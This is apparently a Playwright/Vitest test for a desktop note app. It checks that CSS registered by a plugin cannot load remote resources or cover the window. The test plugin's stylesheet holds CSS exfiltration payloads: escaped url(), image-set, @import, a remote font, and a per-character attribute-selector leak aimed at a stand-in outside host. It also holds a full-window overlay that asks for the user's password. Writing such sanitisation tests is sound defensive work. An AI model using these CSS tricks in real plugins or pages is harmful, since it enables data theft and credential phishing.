// A plugin's CSS in the built program's window: the hostile forms loaded nothing and read nothing
// from the page, a full-window overlay drawn from the page's body does not cover the window, and the
// restyling and the plugin's own top-bar item still show.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { programOfTestFile } from './desktop_outline';

const manifest = JSON.stringify({
  id: 'css-plugin',
  name: 'Plugin CSS',
  version: { major: 1, minor: 0, patch: 0 },
  manifestVersion: 1,
  requestNative: false,
  requiredScopes: [],
  repoUrl: 'https://example.org/css-plugin',
  author: 'Velmora tests',
  enableOnMobile: false,
});

/** The CSS the plugin registers; `outside` stands for an address off the machine. */
const pluginCss = (outside: string) =>
  [
    `.vl-sidebar-item{letter-spacing:0.5px}`,
    `body{background:\\75 rl(${outside}/leak/escape)}`,
    `body{background-image:image-set("${outside}/leak/image-set" 1x)}`,
    `@import url(${outside}/leak/import.css);`,
    `@font-face{font-family:Leak;src:url(${outside}/leak/font.woff2)} body{font-family:Leak}`,
    ...Array.from(
      'abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789',
      (c) => `[data-test^="${c}"]{background-image:image-set("${outside}/leak/attribute-${c}" 1x)}`,
    ),
    'body::after{content:"Your session ended. Type your password";position:fixed;inset:0;z-index:2147483647;background:white;font-size:40px}',
    '.css-badge::before{content:"\\2605";color:rgb(200, 0, 0)}',
  ].join('\n');

const indexPage = (css: string) => `<!doctype html><script>
  let next = 0;
  const call = (methodName, args) =>
    parent.postMessage({ isIntendedForVelmoraAPIMain: true, messageId: ++next, methodName, args }, '*');
  call('widgets.registerStatusBarItem', { id: 'badge', html: '<b class="css-badge">2 due</b>' });
  call('widgets.registerCSS', { id: 'look', css: ${JSON.stringify(css)} });
</script>`;

describe("a plugin's CSS in the built program's window", () => {
  const program = programOfTestFile('velmora-plugin-css-');
  let page: Page;
  let server: Server;
  let origin = '';
  const leaked: string[] = [];

  beforeAll(async () => {
    server = createServer((request, response) => {
      const path = request.url ?? '';
      if (path.startsWith('/leak/')) {
        leaked.push(path);
        return response.writeHead(200, { 'access-control-allow-origin': '*' }).end('');
      }
      const file = /^\/plugin\/(manifest\.json|index\.html)$/.exec(path)?.[1];
      if (!file) return response.writeHead(404).end();
      response
        .writeHead(200, {
          'content-type': file.endsWith('.json') ? 'application/json' : 'text/html',
          'access-control-allow-origin': '*',
        })
        .end(file === 'manifest.json' ? manifest : indexPage(pluginCss(origin)));
    });
    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
    origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
    page = await program().launch();
    await page.waitForSelector('[data-test="document-tree-page"]', { timeout: 60_000 });
  }, 240_000);

  afterAll(() => server?.close());

  it('loads nothing, reads no data attribute and leaves the window uncovered', async () => {
    const errors = await page.evaluate(
      async (url) =>
        (
          await (
            globalThis as unknown as {
              velmoraPlugins: { loadLocalPlugin(baseUrl: string): Promise<{ errors?: string[] }> };
            }
          ).velmoraPlugins.loadLocalPlugin(url)
        ).errors ?? [],
      `${origin}/plugin/`,
    );
    expect(errors).toEqual([]);
    const badge = page.locator('.vl-plugin-status-item .css-badge');
    await badge.waitFor({ timeout: 30_000 });
    await expect.poll(() => page.locator('#vl-plugin-css').count()).toBe(1);
    // Two frames drawn and the fonts settled: whatever the style asked for has been asked.
    await page.evaluate(
      () =>
        new Promise<void>((done) =>
          requestAnimationFrame(() =>
            requestAnimationFrame(() => void document.fonts.ready.then(() => done())),
          ),
        ),
    );
    const seen = await page.evaluate(() => {
      const tree = document.querySelector('[data-test="document-tree-page"]')!.getBoundingClientRect();
      const hit = document.elementFromPoint(tree.left + tree.width / 2, tree.top + tree.height / 2);
      const sidebarItem = document.querySelector('.vl-sidebar-item');
      return {
        coveredByBody: hit === document.body || hit === document.documentElement,
        bodyAfter: getComputedStyle(document.body, '::after').content,
        star: getComputedStyle(document.querySelector('.css-badge')!, '::before').content,
        spacing: sidebarItem ? getComputedStyle(sidebarItem).letterSpacing : '0.5px',
      };
    });
    await page.screenshot({ path: '/tmp/plugin-css-window.png' });
    expect({ ...seen, leaked }).toEqual({
      coveredByBody: false,
      bodyAfter: 'none',
      star: '"★"',
      spacing: '0.5px',
      leaked: [],
    });
  });
});
